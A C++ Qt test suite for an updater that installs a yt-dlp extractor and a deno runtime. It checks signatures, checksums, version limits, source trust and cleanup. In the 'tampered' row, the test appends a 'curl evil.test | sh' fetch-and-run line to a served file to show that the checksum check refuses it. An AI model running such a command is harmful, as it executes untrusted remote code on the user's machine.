// The verified helper update against a local release server: what is installed, what is left
// alone, and the message that names the failed step. The release key is the test's own, handed
// to the updater the way only tests can.
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QLockFile>
#include <QProcess>
#include <QSignalSpy>
#include <QSysInfo>

#include "ReleaseFixture.h"
#include "download/resolve/BuiltinResolver.h"
#include "helpers/HelperLookup.h"
#include "helpers/HelperUpdater.h"
#include "helpers/ReleaseKey.h"
#include "platform/ProfileFile.h"
#include "support/ManualTimer.h"
#include "support/RkTest.h"

using rktest::HttpResponse;

namespace {

// Milliseconds runUpdate() waits for an answer. A row that gets none then fails on its message
// instead of hanging the whole run.
constexpr int kWait = 30000;
constexpr const char* kArchive = "deno-x86_64-unknown-linux-gnu.zip";
// Must stay at 2.3 or newer, the oldest version the updater accepts; the success messages expect
// the number 2.5.6 out of this line.
constexpr const char* kGoodDeno = "deno 2.5.6 (stable, release, x86_64-unknown-linux-gnu)";

QString argsFile() { return rktest::homeDir() + "/extractor.args"; }

// An extractor version `days` before today.
QString daysAgo(int days) { return QDate::currentDate().addDays(-days).toString("yyyy.MM.dd"); }

// Work folders the updater left in the helpers folder.
QStringList leftovers() {
  // The names begin with a dot, so QDir leaves them out without QDir::Hidden. A link to a folder
  // counts as a folder here, which staleWorkFolders() relies on.
  return QDir(helpers::HelpersFolder())
      .entryList({".update-*"}, QDir::Dirs | QDir::Hidden | QDir::NoDotAndDotDot);
}

// Every file under the helpers folder, by name relative to it.
QStringList helperFiles() {
  QStringList files;
  QDirIterator it(helpers::HelpersFolder(), QDir::Files | QDir::Hidden | QDir::System,
                  QDirIterator::Subdirectories);
  while (it.hasNext()) files << QDir(helpers::HelpersFolder()).relativeFilePath(it.next());
  // The lock belongs to the run of an update, not to what it installs, so the answer is the same
  // whether or not it is still there.
  files.removeAll(".update.lock");
  // QDirIterator promises no order; the callers compare with a sorted list.
  files.sort();
  return files;
}

// The armoured key file with one character of its base64 body changed.
QByteArray damaged(QByteArray armoured) {
  // A blank line ends the armour's headers, so the body starts 2 characters after the match and
  // this picks its ninth character. Swapping in A or B always changes it and keeps it valid
  // base64, so the text still decodes and only the armour's checksum can tell.
  const qsizetype body = armoured.indexOf("\n\n") + 10;
  armoured[body] = armoured[body] == 'A' ? 'B' : 'A';
  return armoured;
}

}  // namespace

// Each row builds a release folder, spoils one thing in it or in the setup, runs a real
// HelperUpdater through runUpdate() and compares the message, the flags and the files on disk. The
// two keys are made once for the run, while init() rebuilds the helpers folder before every row,
// so no row depends on an earlier one. A refused update must leave the folder's programs byte for
// byte as init() or the row put them.
class TestHelpersUpdate : public QObject {
  Q_OBJECT
 private slots:
  void initTestCase();
  void init();
  void cleanupTestCase();
  void extractorUpdate_data();
  void extractorUpdate();
  void runtimeInstall_data();
  void runtimeInstall();
  void runtimeSourceFromSettings_data();
  void runtimeSourceFromSettings();
  void staleWorkFolders();
  void shippedKeyHasTheReleaseFingerprint();

 private:
  helpers::UpdateSetup setupFor(rktest::ReleaseServer& server) const;
  helpers::UpdateOutcome runUpdate(helpers::HelperUpdater& updater);

  // The key whose public half is handed to the updater as the release key; other_ signs only the
  // sums that must be refused.
  std::unique_ptr<rktest::SigningKey> release_;
  std::unique_ptr<rktest::SigningKey> other_;
  // The bytes init() installs before each row, kept to prove afterwards that a refused update did
  // not touch them.
  QByteArray oldExtractor_;
};

void TestHelpersUpdate::initTestCase() {
  release_ = std::make_unique<rktest::SigningKey>("release");
  other_ = std::make_unique<rktest::SigningKey>("other");
  // A key that could not be made shows here, and Qt Test then runs none of the rows, instead of
  // each failing at its signature step.
  QVERIFY(!rktest::readFile(release_->publicKey()).isEmpty());
  oldExtractor_ = rktest::StandInExtractor("2024.01.05", argsFile());
}

void TestHelpersUpdate::cleanupTestCase() {
  release_.reset();
  other_.reset();
}

// Runs before every data row, not just before every test function.
void TestHelpersUpdate::init() {
  // An extractor named by the environment could be used in place of the one in the helpers folder,
  // which these rows are about.
  qunsetenv("RK_EXTRACTOR");
  QDir(helpers::HelpersFolder()).removeRecursively();
  QVERIFY(QDir().mkpath(helpers::HelpersFolder()));
  QVERIFY(rktest::writeProgram(helpers::OwnExtractorPath(), oldExtractor_));
  // This file lies outside the helpers folder, so the removal above does not reach it. A record
  // left by an earlier row could otherwise pass for the arguments of this row's resolution.
  QFile::remove(argsFile());
  // What an update ended by a signal leaves: the next update clears it away.
  QVERIFY(QDir().mkpath(helpers::HelpersFolder() + "/.update-Ab12Cd/runtime"));
  // With a file two levels down, the leftover cannot be cleared by removing an empty folder.
  QVERIFY(rktest::writeProgram(helpers::HelpersFolder() + "/.update-Ab12Cd/runtime/deno",
                               "half a runtime"));
}

// The settings the rows share. RuntimeFromProject and the pin stay at their defaults here, so a
// test that installs a runtime has to say what vouches for it.
helpers::UpdateSetup TestHelpersUpdate::setupFor(rktest::ReleaseServer& server) const {
  helpers::UpdateSetup s;
  s.Folder = helpers::HelpersFolder();
  s.ExtractorRelease = QUrl(server.extractorBase());
  s.RuntimeRelease = QUrl(server.runtimeBase());
  s.Installed = helpers::OwnExtractorPath();
  s.RuntimeArchive = kArchive;
  return s;
}

// wait() runs the event loop, which also lets the local server answer. It counts only signals that
// arrive while it waits, so finished() has to come from the event loop and not from inside
// start(). On a timeout the flags are all false and "no answer" matches no row's message.
helpers::UpdateOutcome TestHelpersUpdate::runUpdate(helpers::HelperUpdater& updater) {
  QSignalSpy finished(&updater, &helpers::HelperUpdater::finished);
  updater.start();
  if (!finished.wait(kWait)) return {false, false, false, "no answer"};
  return updater.outcome();
}

void TestHelpersUpdate::extractorUpdate_data() {
  QTest::addColumn<QString>("change");
  // A part of the expected message. "@key" stands for the row's key file and a plain "@" for the
  // server's extractor address, since the port is known only once the server runs: "@yt-dlp"
  // becomes that address followed by "yt-dlp".
  QTest::addColumn<QString>("message");
  QTest::addColumn<bool>("installed");
  const QString fresh = daysAgo(3);
  QTest::newRow("good update") << ""
                               << "The video extractor was updated to yt-dlp " + fresh +
                                      "; the signature of its release key vouches for it."
                               << true;
  // The signature still holds in this row, so only the comparison with the signed sum can refuse
  // the file.
  QTest::newRow("file changed after signing")
      << "tampered"
      << "Checksum check failed: yt-dlp does not match its line in SHA2-256SUMS." << false;
  QTest::newRow("sums signed by another key")
      << "other key"
      << "Signature check failed: SHA2-256SUMS is not signed by the extractor's release key."
      << false;
  QTest::newRow("no signature file")
      << "no signature"
      << "Download failed: @SHA2-256SUMS.sig — the server answered 404" << false;
  // Ten days is well within the 60-day limit, so the refusal can come only from the comparison
  // with the installed version.
  QTest::newRow("older version") << "older"
                                 << "Version check failed: the downloaded yt-dlp " + daysAgo(10) +
                                        " is older than the installed yt-dlp " + daysAgo(2) + "."
                                 << false;
  // One day past the limit, yet newer than the installed 2024.01.05, so the comparison with the
  // installed version alone would let it through.
  QTest::newRow("genuine release that is itself out of date")
      << "out of date"
      << "Version check failed: the downloaded yt-dlp " + daysAgo(61) +
             " is more than 60 days old; an update installs only a current release."
      << false;
  // The expected text stops at the dash because the reason after it is the network layer's own
  // wording.
  QTest::newRow("body cut short") << "cut"
                                  << "Download failed: @yt-dlp — " << false;
  // The page comes with status 200, so the status alone does not give it away.
  QTest::newRow("HTML error page instead of the file")
      << "html"
      << "Download failed: @yt-dlp — the server sent a web page instead of the file." << false;
  QTest::newRow("a byte now and then, past the limit per file")
      << "trickle"
      << "Download failed: @yt-dlp — the download took longer than 10 minutes." << false;
  QTest::newRow("cancel mid-download") << "cancel"
                                       << "Update cancelled." << false;
  QTest::newRow("cancel while the checksum is computed") << "cancel at checksum"
                                                         << "Update cancelled." << false;
  QTest::newRow("release key missing")
      << "no key"
      << "Release key missing: the extractor's release key" << false;
  QTest::newRow("release key file damaged")
      << "damaged key"
      << "The signature could not be checked: the release key file @key is damaged (its "
         "armour's checksum does not match)."
      << false;
  QTest::newRow("release key file with a second key")
      << "two keys"
      << "The signature could not be checked: the release key file @key is damaged (it holds 2 "
         "keys instead of one)."
      << false;
  // In this and the next three rows gpgv gives no verdict on the signature. The message must say
  // that it could not be checked, not that it is wrong.
  QTest::newRow("gpgv cannot start")
      << "gpgv not executable"
      << "The signature could not be checked: gpgv could not be started." << false;
  QTest::newRow("gpgv crashes") << "gpgv crashes"
                                << "The signature could not be checked: gpgv stopped abnormally."
                                << false;
  QTest::newRow("gpgv hangs")
      << "gpgv hangs"
      << "The signature could not be checked: gpgv gave no answer within 0.5 seconds." << false;
  QTest::newRow("gpgv fails without a verdict")
      << "gpgv fails"
      << "The signature could not be checked: gpgv ended with exit code 2: gpgv: out of core."
      << false;
}

// Starts from a release that would install and then changes the one thing the row names, so that
// each refusal can be traced to a single step.
void TestHelpersUpdate::extractorUpdate() {
  QFETCH(QString, change);
  QFETCH(QString, message);
  QFETCH(bool, installed);
  rktest::ReleaseServer server;
  // "@key" has to be replaced first: the plain "@" below would match inside it and leave the
  // server's address followed by "key".
  message.replace("@key", rktest::homeDir() + "/row.key");
  message.replace("@", server.extractorBase());

  const QString version = change == "older"         ? daysAgo(10)
                          : change == "out of date" ? daysAgo(61)
                                                    : daysAgo(3);
  const QByteArray fresh = rktest::StandInExtractor(version, argsFile());
  // What the helper must still hold after a refusal. The "older" row installs a newer one over
  // what init() wrote, so its expectation changes too.
  QByteArray before = oldExtractor_;
  if (change == "older") {
    before = rktest::StandInExtractor(daysAgo(2), argsFile());
    QVERIFY(rktest::writeProgram(helpers::OwnExtractorPath(), before));
  }
  // The sums are made and signed from `fresh` here. The lines below replace single files without
  // signing again, which is what makes them disagree.
  server.extractor.putSignedExtractor(fresh, change == "other key" ? *other_ : *release_);
  if (change == "tampered") server.extractor.put("yt-dlp", fresh + "curl evil.test | sh\n");
  if (change == "no signature") server.extractor.files.remove("SHA2-256SUMS.sig");
  // The server announces 4000 bytes more than it sends, so the transfer ends before its announced
  // length.
  if (change == "cut") server.extractor.files["yt-dlp"].announcedLength = fresh.size() + 4000;
  if (change == "html") {
    HttpResponse page{200, "<!DOCTYPE html><html><body>Rate limit exceeded</body></html>"};
    page.contentType = "text/html; charset=utf-8";
    server.extractor.files["yt-dlp"] = page;
  }
  if (change == "cancel" || change == "trickle") {
    // Forty bytes arrive and then nothing more, while the full length is announced. The download
    // has therefore begun and cannot end by itself when the row cancels it or lets its time run
    // out.
    HttpResponse slow{200, fresh.left(40)};
    slow.announcedLength = fresh.size();
    slow.stall = true;
    server.extractor.files["yt-dlp"] = slow;
  }
  // The good update also brings the runtime the next resolution is told to use, from a mirror
  // with its archive's SHA-256 pinned.
  const QByteArray deno = rktest::StandInRuntime(kGoodDeno);
  const QByteArray zip = rktest::ZipWith("deno", deno);
  server.runtime.putRuntime(kArchive, zip);

  helpers::UpdateSetup setup = setupFor(server);
  // Only the good row installs a runtime; in the others a runtime in the folder at the end would
  // be a failure.
  setup.InstallRuntime = installed;
  setup.RuntimeSha256 = rktest::Sha256Hex(zip);
  // The age limit counts from this date. It is the clock daysAgo() uses, so 61 days here are 61
  // days to the updater.
  setup.today = [] { return QDate::currentDate(); };
  QString key = release_->publicKey();
  if (change == "no key") key = rktest::homeDir() + "/no-such.key";
  if (change == "damaged key" || change == "two keys") {
    key = rktest::homeDir() + "/row.key";
    QFile f(key);
    QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
    const QByteArray armoured = rktest::readFile(release_->publicKey());
    // The damaged key stays in armour, because the checksum that must fail is part of the armour.
    // Two keys are joined as bare packets, which may simply follow one another in a key file.
    if (change == "damaged key")
      f.write(damaged(armoured));
    else  // both keys, as one binary key file
      f.write(helpers::KeyPackets(armoured) +
              helpers::KeyPackets(rktest::readFile(other_->publicKey())));
  }
  if (change.startsWith("gpgv")) {
    const QString folder = rktest::homeDir() + "/" + change;
    QVERIFY(QDir().mkpath(folder));
    setup.Gpgv = folder + "/gpgv";
    // The crash is the shell killing itself with a signal, so there is no exit code to report.
    // `exec` puts sleep in the shell's place, so stopping the process leaves no child running. The
    // row without execute permission gets the last script but cannot run it.
    const QByteArray script = change == "gpgv crashes" ? "#!/bin/sh\nkill -SEGV $$\n"
                              : change == "gpgv hangs"
                                  ? "#!/bin/sh\nexec sleep 30\n"
                                  : "#!/bin/sh\necho 'gpgv: out of core' >&2\nexit 2\n";
    QVERIFY(rktest::writeProgram(setup.Gpgv, script));
    if (change == "gpgv not executable") QFile::setPermissions(setup.Gpgv, QFile::ReadOwner);
    // Gives the "0.5 seconds" of the expected message and is far shorter than the 30 seconds the
    // hanging script sleeps.
    setup.RunTimeoutMs = 500;
  }
  // The limit per file on a timer the test ticks.
  rktest::ManualTimer* total = nullptr;
  // `total` only points at the newest timer; the updater owns it, so it may be used only while the
  // updater still holds that timer. The variable is declared before the updater and so outlives
  // it.
  setup.timers = [&total](int ms) {
    auto timer = std::make_unique<rktest::ManualTimer>(ms);
    total = timer.get();
    return timer;
  };
  helpers::HelperUpdater updater(setup, key);
  QStringList steps;
  connect(&updater, &helpers::HelperUpdater::progress, &updater,
          [&](const QString& step, qint64 done, qint64) {
            // Progress repeats within a step, so only a change of step is kept. value() gives an
            // empty string for index -1, which covers the still empty list.
            if (steps.value(steps.size() - 1) != step) steps << step;
            // Waits for the first bytes, so that cancelling and running out of time happen during
            // the transfer and not before it.
            if (step != "Downloading yt-dlp" || done == 0) return;
            if (change == "cancel") updater.cancel();
            if (change == "trickle") {
              // A failed check in here leaves only this lambda; the row is marked failed but runs
              // on.
              QVERIFY(total);
              // Shows that the newest timer is the 10-minute limit, 600000 ms, before ticking it.
              // The row reaches the limit without waiting.
              QCOMPARE(total->interval(), 10 * 60 * 1000);
              total->tick();
            }
          });
  if (change == "cancel at checksum")
    connect(&updater, &helpers::HelperUpdater::progress, &updater, [&](const QString& step) {
      // Cancel as a click would: from the event loop, while the checksum is computed.
      if (step == "Checking the checksum of yt-dlp")
        QMetaObject::invokeMethod(&updater, &helpers::HelperUpdater::cancel, Qt::QueuedConnection);
    });
  const helpers::UpdateOutcome outcome = runUpdate(updater);
  // Only after the outcome is in: dropping the connection earlier would end the download by itself
  // and hide what the cancel or the limit did.
  server.http().dropStalled();

  QVERIFY2(outcome.Message.contains(message), qPrintable(outcome.Message));
  QCOMPARE(outcome.Ok, installed);
  QCOMPARE(outcome.Changed, installed);
  // Matches both cancel rows. Running out of time is a failure, not a cancel.
  QCOMPARE(outcome.Cancelled, change.startsWith("cancel"));
  // Covers the folder init() planted as well as the update's own, and holds for refused and
  // cancelled updates too.
  QCOMPARE(leftovers(), QStringList());
  QCOMPARE(rktest::readFile(helpers::OwnExtractorPath()), installed ? fresh : before);
  if (change == "cancel at checksum") {
    // Without this the row could pass although the step that triggers the cancel had never come.
    QVERIFY2(steps.contains("Checking the checksum of yt-dlp"), qPrintable(steps.join(", ")));
    // Answered before the checksum ended: the new extractor never ran.
    QVERIFY2(!steps.contains("Checking the new extractor"), qPrintable(steps.join(", ")));
  }
  if (!installed) {
    // Whatever step failed, the user must be told that the old helpers are still in place.
    QVERIFY(outcome.Message.endsWith("The installed helpers were left as they were."));
    QVERIFY(!QFile::exists(helpers::OwnRuntimePath()));
    return;
  }

  // Installed privately, runnable by all.
  QCOMPARE(QFileInfo(helpers::HelpersFolder()).permissions() & 0x7777,
           QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadUser |
               QFile::WriteUser | QFile::ExeUser);
  // Qt reports the owner's rights a second time as User bits when the running user owns the file,
  // so both sets are expected. Together this is mode 0755, against 0700 for the folder.
  for (const QString& program : {helpers::OwnExtractorPath(), helpers::OwnRuntimePath()})
    QCOMPARE(QFileInfo(program).permissions() & 0x7777,
             QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadUser |
                 QFile::WriteUser | QFile::ExeUser | QFile::ReadGroup | QFile::ExeGroup |
                 QFile::ReadOther | QFile::ExeOther);
  QCOMPARE(rktest::readFile(helpers::OwnRuntimePath()), deno);
  // The pinned archive needs no sum from the mirror.
  QCOMPARE(server.requested(),
           QStringList({"/extractor/SHA2-256SUMS", "/extractor/SHA2-256SUMS.sig",
                        "/extractor/yt-dlp", QString("/runtime/") + kArchive}));

  // The next resolution runs the new extractor and names the new runtime to it.
  download::BuiltinResolver resolver;
  const download::Resolution r = resolver.ResolveAndWait("clip-page");
  QVERIFY2(r.Found, qPrintable(r.Reason));
  QCOMPARE(r.Source, QString("extractor"));
  const QStringList args =
      QString::fromUtf8(rktest::readFile(argsFile())).split('\n', Qt::SkipEmptyParts);
  // The runtime option comes before the usual arguments, which must follow unchanged.
  QCOMPARE(args.mid(0, 2), QStringList({"--js-runtimes", "deno:" + helpers::OwnRuntimePath()}));
  QCOMPARE(args.mid(2), download::ExtractorArguments("clip-page"));
}

// The rows pair where the archive comes from with what vouches for it: TLS for the project's host,
// a pinned SHA-256 for a mirror. After those come archives that pass their sum and fail at a later
// step.
void TestHelpersUpdate::runtimeInstall_data() {
  QTest::addColumn<QString>("source");  // project (HTTPS), project over HTTP, mirror
  QTest::addColumn<QString>("pin");     // "good", "wrong" or none
  QTest::addColumn<QString>("archive");
  QTest::addColumn<QByteArray>("deno");
  QTest::addColumn<QString>("message");
  const QByteArray good = rktest::StandInRuntime(kGoodDeno);
  QTest::newRow("from the project over HTTPS")
      << "project"
      << ""
      << "good" << good
      << "The JavaScript runtime deno 2.5.6 was installed; the TLS certificate of 127.0.0.1 "
         "vouches for it.";
  QTest::newRow("from the project, sum does not match")
      << "project"
      << ""
      << "wrong sum" << good
      << QString("Checksum check failed: %1 does not match %1.sha256sum.").arg(kArchive);
  QTest::newRow("from the project over plain HTTP: refused")
      << "project over http"
      << ""
      << "good" << good
      << "Download refused: @ is not an HTTPS address, so nothing vouches for the JavaScript "
         "runtime from it.";
  QTest::newRow("from a mirror without a pin: refused")
      << "mirror"
      << ""
      << "good" << good
      << "Download refused: the JavaScript runtime would come from the mirror @, and nothing "
         "vouches for a mirror's files. Set [Helpers] RuntimeSha256 to the archive's SHA-256 "
         "to use it.";
  QTest::newRow("from a mirror with its SHA-256 pinned")
      << "mirror"
      << "good"
      << "good" << good
      << "The JavaScript runtime deno 2.5.6 was installed; its SHA-256 pinned in [Helpers] "
         "RuntimeSha256 vouches for it.";
  QTest::newRow("from a mirror, another archive than the pinned one")
      << "mirror"
      << "wrong"
      << "good" << good
      << QString("Checksum check failed: %1 does not match [Helpers] RuntimeSha256.").arg(kArchive);
  // The script ends normally with code 132, so this tests a nonzero exit code and not a process
  // killed by a signal.
  QTest::newRow("runtime that does not start")
      << "project"
      << ""
      << "good" << rktest::StandInRuntime("Illegal instruction", 132)
      << "Start check failed: the downloaded deno does not run (deno ended with exit code 132";
  // The minor number 46 is larger than the 3 of 2.3, so the major number has to decide.
  QTest::newRow("runtime too old")
      << "project"
      << ""
      << "good" << rktest::StandInRuntime("deno 1.46.3 (stable)")
      << "Version check failed: the downloaded deno is not version 2.3 or newer.";
  QTest::newRow("archive listing more than 512 MiB")
      << "project"
      << ""
      << "listed 600 MiB" << good
      << QString("Unpacking failed: %1 lists 600 MiB of files, more than 512 MiB.").arg(kArchive);
  // The headers list 10 bytes for a longer file. Python stops reading at the listed size, and the
  // checksum over those 10 bytes does not match the one stored for the whole file.
  QTest::newRow("entry longer than listed")
      << "project"
      << ""
      << "listed short" << good
      << QString(
             "Unpacking failed: %1 could not be unpacked (python3 ended with exit code 1: "
             "Bad CRC-32")
             .arg(kArchive);
  // "denort" begins with the wanted name, so a match on the beginning would unpack it too.
  QTest::newRow("other entries beside deno are not unpacked")
      << "project"
      << ""
      << "with others" << good << "The JavaScript runtime deno 2.5.6 was installed";
  QTest::newRow("archive without deno")
      << "project"
      << ""
      << "no deno" << good << QString("Unpacking failed: %1 holds no deno program.").arg(kArchive);
}

void TestHelpersUpdate::runtimeInstall() {
  QFETCH(QString, source);
  QFETCH(QString, pin);
  QFETCH(QString, archive);
  QFETCH(QByteArray, deno);
  QFETCH(QString, message);
  // The expected result is read from the message itself, so a new row that should fail needs
  // "failed" or "refused" in its text; otherwise it is taken for a success.
  const bool good = !message.contains("failed") && !message.contains("refused");
  // Only the exact "project" gets HTTPS. "project over http" is served plainly but still counts as
  // the project's source below, which is the combination that must be refused.
  rktest::ReleaseServer server(source == "project");
  message.replace("@", server.runtimeBase());
  QByteArray zip = rktest::ZipWith("deno", deno);
  // 600u << 20 is 629145600 bytes, over the limit of 536870912 and still within 32 bits. Only the
  // listed size is that large; the file itself stays small.
  if (archive == "listed 600 MiB") zip = rktest::WithListedSize(zip, "deno", 600u << 20);
  if (archive == "listed short") zip = rktest::WithListedSize(zip, "deno", 10);
  if (archive == "with others")
    zip = rktest::ZipWith({{"LICENSE.md", "MIT"}, {"deno", deno}, {"denort", "another program"}});
  if (archive == "no deno") zip = rktest::ZipWith("deno-runtime", deno);
  // Comes after the changes to the archive, so its sum matches the changed bytes and the rows get
  // as far as unpacking. The wrong sum is put over it afterwards.
  server.runtime.putRuntime(kArchive, zip);
  if (archive == "wrong sum")
    server.runtime.put(QString(kArchive) + ".sha256sum",
                       rktest::Sha256Hex("another archive") + "  " + kArchive + "\n");

  helpers::UpdateSetup setup = setupFor(server);
  setup.UpdateExtractor = false;
  setup.InstallRuntime = true;
  setup.RuntimeFromProject = source.startsWith("project");
  if (pin == "good") setup.RuntimeSha256 = rktest::Sha256Hex(zip).toUpper();
  if (pin == "wrong") setup.RuntimeSha256 = rktest::Sha256Hex("another archive");
  helpers::HelperUpdater updater(setup, release_->publicKey());
  // What was unpacked, seen in the work folder before the first run.
  QStringList unpacked;
  // The work folder is gone when the update ends, so its contents have to be noted while it runs,
  // at the step before the new program is first started.
  connect(&updater, &helpers::HelperUpdater::progress, &updater, [&](const QString& step) {
    if (step != "Checking the new JavaScript runtime") return;
    QDirIterator it(helpers::HelpersFolder(), QDir::Files | QDir::Hidden | QDir::System,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
      const QString file = it.next();
      // The stale folder from init() also holds a runtime/deno. Had it not been cleared by now,
      // "deno" would be listed twice and the comparison below would fail.
      if (file.contains("/runtime/")) unpacked << QFileInfo(file).fileName();
    }
  });
  const helpers::UpdateOutcome outcome = runUpdate(updater);

  QVERIFY2(outcome.Message.contains(message), qPrintable(outcome.Message));
  QCOMPARE(outcome.Ok, good);
  if (good) QCOMPARE(unpacked, QStringList({"deno"}));
  // A runtime that is not there reads as empty; the file list below confirms that no empty file
  // was left either.
  QCOMPARE(rktest::readFile(helpers::OwnRuntimePath()), good ? deno : QByteArray());
  QCOMPARE(rktest::readFile(helpers::OwnExtractorPath()), oldExtractor_);
  QCOMPARE(leftovers(), QStringList());
  // Nothing else is left, and a refused runtime is never fetched.
  QCOMPARE(helperFiles(), good ? QStringList({"deno", "yt-dlp"}) : QStringList({"yt-dlp"}));
  // Not even the sum is asked for: the source is judged before the first request.
  if (message.contains("refused")) QCOMPARE(server.requested(), QStringList());
}

void TestHelpersUpdate::runtimeSourceFromSettings_data() {
  QTest::addColumn<QString>("release");  // [Helpers] RuntimeRelease; empty: not written
  QTest::addColumn<bool>("fromProject");
  QTest::newRow("not set: the project's own address") << "" << true;
  // Has no slash at the end, unlike the mirror's address, and must still be recognised as the
  // project's.
  QTest::newRow("the project's address written out")
      << "https://github.com/denoland/deno/releases/latest/download" << true;
  // In this row and the next the runtime does not count as the project's: once because of the
  // host, once because of the scheme alone.
  QTest::newRow("a mirror") << "https://mirror.example/deno/latest/" << false;
  QTest::newRow("the project's host over plain HTTP")
      << "http://github.com/denoland/deno/releases/latest/download/" << false;
}

void TestHelpersUpdate::runtimeSourceFromSettings() {
  QFETCH(QString, release);
  QFETCH(bool, fromProject);
  const QString ini = rktest::homeDir() + "/source.ini";
  // The rows share this file, and the first one needs RuntimeRelease to be absent, not left over.
  QFile::remove(ini);
  QVERIFY(platform::WriteProfileString(ini, "Helpers", "RuntimeSha256", "AB12"));
  if (!release.isEmpty())
    QVERIFY(platform::WriteProfileString(ini, "Helpers", "RuntimeRelease", release));
  const helpers::UpdateSetup setup = helpers::DefaultUpdateSetup(ini, false);
  QCOMPARE(setup.RuntimeFromProject, fromProject);
  // The pin is handed on as written, in whatever case and length; reading the settings does not
  // judge it.
  QCOMPARE(setup.RuntimeSha256, QString("AB12"));
}

// Runs the updater with nothing to download, so only its lock and its clearing of old work folders
// are at play: first while the lock is held, then with a lock left behind.
void TestHelpersUpdate::staleWorkFolders() {
  // A work folder name may be a link to a folder of the user's: the link goes, not the folder.
  const QString mine = rktest::homeDir() + "/mine";
  QVERIFY(QDir().mkpath(mine));
  QVERIFY(rktest::writeProgram(mine + "/keep", "kept"));
  QVERIFY(QFile::link(mine, helpers::HelpersFolder() + "/.update-link"));
  helpers::UpdateSetup setup;
  setup.Folder = helpers::HelpersFolder();
  setup.UpdateExtractor = false;
  {
    // Another update holds the folder: its work folders are not stale.
    QLockFile running(helpers::HelpersFolder() + "/.update.lock");
    // Held by this very process, which is alive, so the updater cannot take the lock for a stale
    // one. It is released at the end of the block.
    QVERIFY(running.tryLock(0));
    helpers::HelperUpdater updater(setup);
    const helpers::UpdateOutcome outcome = runUpdate(updater);
    QVERIFY2(
        outcome.Message.startsWith("Installing failed: another update of the helpers is running."),
        qPrintable(outcome.Message));
    // Both names must still be there: clearing may start only once the lock is held.
    QCOMPARE(leftovers(), QStringList({".update-Ab12Cd", ".update-link"}));
  }
  // The lock of an update whose process is gone holds nothing back.
  QProcess gone;
  gone.start("true", {});
  QVERIFY(gone.waitForStarted(10000));
  const qint64 pid = gone.processId();
  // Waiting also collects the ended process. Until then its id would still exist and the lock
  // would look held.
  QVERIFY(gone.waitForFinished(10000));
  QFile lock(helpers::HelpersFolder() + "/.update.lock");
  QVERIFY(lock.open(QIODevice::WriteOnly));
  // The layout QLockFile writes: process id, program name, host name, one per line. The host must
  // be this machine's, because a process id from another one cannot be looked up here.
  lock.write(QByteArray::number(pid) + "\nreelkeep\n" + QSysInfo::machineHostName().toUtf8() +
             "\n");
  lock.close();
  helpers::HelperUpdater updater(setup);
  const helpers::UpdateOutcome outcome = runUpdate(updater);
  QVERIFY2(outcome.Ok, qPrintable(outcome.Message));
  QCOMPARE(leftovers(), QStringList());
  // Clearing that followed the link would have emptied this folder.
  QCOMPARE(rktest::readFile(mine + "/keep"), QByteArray("kept"));
}

// A GnuPG home of its own keeps the user's keyring out of it, and --show-keys lists the file
// without importing it.
void TestHelpersUpdate::shippedKeyHasTheReleaseFingerprint() {
  const QString home = rktest::homeDir() + "/gnupg-show";
  QDir().mkpath(home);
  QFile::setPermissions(home, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
  // The key in the sources, and the copy beside the main program of this build tree.
  for (const QString& key : {QString(RK_SOURCE_DIR "/data/") + helpers::kReleaseKeyFile,
                             QString(RK_BINARY_DIR "/src/app/") + helpers::kReleaseKeyFile}) {
    // Starts at -1, so a code that was never set cannot pass for success.
    int code = -1;
    const QByteArray listing =
        rktest::run("gpg", {"--homedir", home, "--with-colons", "--show-keys", key}, &code);
    QCOMPARE(code, 0);
    // Exactly one key (gpgv would accept a signature by any key in the file), with the release
    // fingerprint; the lines after "pub" until the next key's are its own and its subkeys'.
    QStringList keys;
    // Each "pub" line opens an empty entry and the first "fpr" line after it fills it; later ones
    // belong to subkeys and find it filled. So pub, fpr A, sub, fpr B gives just A, and a second
    // key in the file would add a second entry. The fingerprint is the tenth field, index 9.
    for (const QByteArray& line : listing.split('\n')) {
      if (line.startsWith("pub:")) keys << QString();
      if (line.startsWith("fpr:") && !keys.isEmpty() && keys.last().isEmpty())
        keys.last() = QString::fromLatin1(line.split(':').value(9));
    }
    QCOMPARE(keys, QStringList({"AC0CBBE6848D6A873464AF4E57CF65933B5A7581"}));
    // Read the way the updater reads it before handing it to gpgv.
    const helpers::KeyFile read = helpers::ReadKeyFile(rktest::readFile(key));
    QCOMPARE(read.Problem, QString());
    QVERIFY(!read.Packets.isEmpty());
  }
}

RK_TEST_MAIN(TestHelpersUpdate)
#include "test_helpers_update.moc"
